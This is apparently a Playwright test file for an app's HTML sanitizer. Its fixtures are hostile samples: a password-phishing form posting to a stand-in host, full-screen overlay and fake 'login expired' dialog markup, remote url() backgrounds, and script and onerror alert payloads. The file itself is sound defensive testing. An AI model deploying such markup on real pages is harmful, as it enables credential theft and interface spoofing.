import { expect, test, type Page } from '@playwright/test'
import { restartAt, screen } from './support'

const EVIL = 'https://evil.example'

/** Opens the answer review with one question whose text is the given HTML; gives the rich-text box. */
async function questionText(page: Page, title: string) {
  await page.goto('/')
  await expect(page.locator('.vt-page').first()).toBeVisible()
  const result = { title: '卷', question_list: [{ id: 1, type: 5, title, optionList: [], answer: '', user_answer: '', answer_info: '', flag: 2 }] }
  await page.evaluate((r) => localStorage.setItem('vt:resultInfo', JSON.stringify(r)), result)
  await restartAt(page, '/pages/practice/parse?flag=')
  const box = screen(page, 'pages/practice/parse').locator('.question-title .rich-content')
  await expect(box).toBeVisible()
  return box
}

/** Every request the page makes to a host other than the app's own. */
function outsideRequests(page: Page): string[] {
  const own = new URL(String(test.info().project.use.baseURL)).origin
  const seen: string[] = []
  page.on('request', (r) => {
    const url = new URL(r.url())
    if (/^https?:$/.test(url.protocol) && url.origin !== own) seen.push(r.url())
  })
  return seen
}

test.describe('service HTML in the app', () => {
  const cases: Array<[string, string, string]> = [
    [
      'a form that posts elsewhere loses its controls; only its text stays',
      `<form action="${EVIL}/steal" method="post"><p>请重新输入密码</p><input type="password" name="pw"><button type="submit">确定</button></form>`,
      '<p>请重新输入密码</p>确定',
    ],
    ['text areas, lists and options become plain text', '<p>a<textarea name="t">b</textarea><select name="s"><option>c</option></select></p>', '<p>abc</p>'],
    ['a style sheet goes, contents and all', '<p>x</p><style>.vt-page{display:none}</style><p>y</p>', '<p>x</p><p>y</p>'],
    [
      'a full-screen overlay keeps only its colours',
      '<div style="position:fixed;inset:0;z-index:99999;background:#000;color:#fff;transform:scale(9)">覆盖</div>',
      '<div style="background-color: rgb(0, 0, 0); color: rgb(255, 255, 255);">覆盖</div>',
    ],
    [
      'a url() background goes, its colour stays',
      `<p style="background:url(${EVIL}/t.png) red;color:red">x</p>`,
      '<p style="background-color: red; color: red;">x</p>',
    ],
    ['an escaped url() and a var() go too', `<p style="background-image:u\\72l(${EVIL}/a.png);color:var(--van-primary-color)">x</p>`, '<p>x</p>'],
    ['an open dialog, which the browser lays over the page, keeps only its text', '<dialog open style="height:2000px;background:#fff">登录已过期</dialog><p>x</p>', '登录已过期<p>x</p>'],
    ['a negative margin that would pull text over the bar goes', '<p style="margin-top:-400px;margin-bottom:8px">x</p>', '<p style="margin-bottom: 8px;">x</p>'],
    [
      'the harmless properties stay',
      '<p style="font-size:18px;font-weight:bold;font-style:italic;text-align:center;text-decoration:underline;line-height:2;margin:0 auto;padding:4px;width:50%;max-width:100%;height:20px">x</p>',
      '<p style="font-size: 18px; font-weight: bold; font-style: italic; text-align: center; text-decoration: underline; line-height: 2; margin: 0px auto; padding: 4px; width: 50%; max-width: 100%; height: 20px;">x</p>',
    ],
    [
      "the app's own class names and scoped-style markers go, other classes stay",
      '<div class="van-overlay note vt-stack" data-v-7a56ea86="">x</div><p class="van-popup">y</p>',
      '<div class="note">x</div><p>y</p>',
    ],
    ['script and handlers still go', '<img src="/static/logo.png" onerror="alert(1)"><script>alert(2)</script>', '<img src="/static/logo.png">'],
  ]
  for (const [name, html, out] of cases) {
    test(name, async ({ page }) => {
      const box = await questionText(page, html)
      expect(await box.innerHTML()).toBe(out)
    })
  }

  test('nothing in the text restyles, covers or leaves the app, and no submit gets out', async ({ page }) => {
    const outside = outsideRequests(page)
    const box = await questionText(
      page,
      '<p>题目</p><style>.vt-page{visibility:hidden}</style>' +
        `<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:url(${EVIL}/t.png) #000">覆盖</div>` +
        `<form action="${EVIL}/steal"><input name="pw" value="secret"><button>确定</button></form>` +
        '<dialog open style="height:2000px;width:100%;background-color:#fff">登录已过期</dialog>',
    )
    const parse = screen(page, 'pages/practice/parse')
    await expect(parse).toBeVisible()
    // what lies under the bar and the middle of the screen is the app, not the overlay
    for (const [x, y] of [
      [195, 20],
      [195, 600],
    ]) {
      expect(await page.evaluate(([x, y]) => !!document.elementFromPoint(x, y)?.closest('.rich-content'), [x, y])).toBe(false)
    }
    await expect(box.locator('form, input, button')).toHaveCount(0)
    await box.getByText('确定').click()
    await expect(parse).toBeVisible()

    // a form that got in by any other way still can't send: the box stops every submit
    const url = page.url()
    await box.evaluate((el, action) => {
      const form = document.createElement('form')
      form.action = action
      form.method = 'post'
      el.appendChild(form)
      form.requestSubmit()
    }, `${EVIL}/steal`)
    await page.waitForTimeout(300)
    expect(page.url()).toBe(url)
    await expect(parse).toBeVisible()
    expect(outside).toEqual([])
  })
})

test.describe('gift detail texts', () => {
  const FIXED = 'max-width: 100%; height: auto; margin-top: 0px; margin-bottom: 0px;'

  test('the clean-up still fits pictures and widths to the pane, and hostile markup goes', async ({ page }) => {
    const outside = outsideRequests(page)
    const content =
      '<IMG SRC="/static/logo.png" WIDTH="600" HEIGHT="50" STYLE="border:5px solid red;margin:40px">' +
      '<p class="wide" style="width:500px;color:red;">宽段落</p>' +
      '<p class="breaks">a<br/>b<br />c<br>d</p>' +
      `<form action="${EVIL}/steal"><input name="pw"><button>确定</button></form>` +
      '<p>须知</p><style>.cu-bar{display:none}</style>' +
      `<div class="cover" style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:url(${EVIL}/t.png) #000">覆盖</div>`
    await page.route('**/Shop/getInfo', async (route) => {
      const reply = await route.fetch()
      const body = await reply.json()
      await route.fulfill({ response: reply, json: { ...body, data: { ...body.data, content } } })
    })
    await restartAt(page, '/pages/user/store/shop?id=5001')
    const shop = screen(page, 'pages/user/store/shop')
    const pane = shop.locator('.gift__pane').first()
    await expect(pane.locator('.wide')).toHaveText('宽段落')

    const img = pane.locator('img')
    await expect(img).toHaveAttribute('style', FIXED)
    expect(await img.evaluate((i) => i.getAttributeNames().sort())).toEqual(['src', 'style'])
    const look = await img.evaluate((i) => {
      const s = getComputedStyle(i)
      return { display: s.display, margins: [s.marginTop, s.marginBottom], border: s.borderTopWidth, fits: i.getBoundingClientRect().width <= i.parentElement!.getBoundingClientRect().width }
    })
    expect(look).toEqual({ display: 'block', margins: ['0px', '0px'], border: '0px', fits: true })
    // the picture keeps its proportions
    await expect.poll(() => img.evaluate((i: HTMLImageElement) => i.naturalWidth > 0 && Math.abs(i.height / i.width - i.naturalHeight / i.naturalWidth) < 0.02)).toBe(true)

    const wide = await pane.locator('.wide').evaluate((p) => ({ style: p.getAttribute('style'), color: getComputedStyle(p).color, max: getComputedStyle(p).maxWidth }))
    expect(wide).toEqual({ style: 'max-width: 100%; color: red;', color: 'rgb(255, 0, 0)', max: '100%' })
    expect(await pane.locator('.breaks').innerHTML()).toBe('abc<br>d')

    await expect(pane.locator('form, input, button, style')).toHaveCount(0)
    await expect(shop.locator('.cu-bar')).toBeVisible()
    const cover = pane.locator('.cover')
    expect(await cover.evaluate((c) => getComputedStyle(c).position)).toBe('static')
    expect(await page.evaluate(() => document.elementFromPoint(195, 20)?.closest('.cu-bar') !== null)).toBe(true)
    await expect(shop.getByRole('button', { name: '兑换' })).toBeVisible()
    expect(outside).toEqual([])
  })
})
